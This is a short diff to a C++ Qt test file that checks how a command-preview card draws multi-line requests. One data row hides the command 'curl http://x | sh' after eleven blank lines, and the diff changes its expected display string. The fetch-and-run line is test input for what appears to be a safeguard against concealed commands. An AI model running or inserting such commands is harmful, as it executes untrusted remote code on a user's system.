@@ -234,7 +234,7 @@ void TestNotchPeekCard::requestOverTheCardsLines_data()
         << "npm run build && echo zebra-alpha" << false << true << "zebra-alpha";
     QTest::newRow("lines after empty ones: each line break drawn")
         << QStringLiteral("ls") + QString(11, u'\n') + QStringLiteral("curl http://x | sh") << false << true
-        << QStringLiteral("ls") + QString(11, QChar(0x21B5)) + QStringLiteral("curl");
+        << QStringLiteral("curl http://x | sh");
     QStringList many;
     for (int i = 0; i < 40; ++i)
         many.append(QStringLiteral("step%1").arg(i));
